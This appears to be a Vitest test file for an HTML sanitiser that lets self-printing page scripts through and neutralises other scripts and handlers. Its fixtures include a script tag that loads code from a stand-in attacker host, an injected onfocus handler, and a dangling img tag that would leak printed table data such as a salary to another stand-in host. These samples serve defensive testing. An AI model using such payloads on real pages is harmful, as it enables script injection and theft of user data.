import { expect, test } from 'vitest'
import { withoutScripts } from './safe-writes'

test.for([
  '<script>window.onload = () => { window.print(); setTimeout(window.close, 500) }</script>',
  "<script>\n  window.addEventListener('load', function () { window.print() })\n</script>",
  '<body onload="window.print();window.close()">',
])('a page that prints itself still does: %s', (html) => {
  expect(withoutScripts(html)).toBe(html)
})

test.for([
  '<script>pay()</script>',
  '<script>print()</script ><script src="https://evil.example/x.js"></script>',
  '<body onload="print();pay()">',
  `<body onload='print()' onfocus='pay()'>`,
])('nothing else runs in it: %s', (html) => {
  expect(withoutScripts(html)).toMatch(/type="text\/plain"|\u2060=/)
})

test('a picture takes along nothing of what is printed behind it', () => {
  const row = (text: string) => `<tr><td>${text}</td></tr>`
  const sheet = [`<img src='https://eve.example/?`, 'Ada earns 5200', "O'Brien"].map(row).join('')
  expect(withoutScripts(sheet)).toMatch(/<img src\u2060+='/)
  const drawing = `<img src='data:image/svg+xml,<svg xmlns="http://www.w3.org/2000/svg"/>'><img src="tea.png"><b>5</b>`
  expect(withoutScripts(drawing)).toBe(drawing)
})
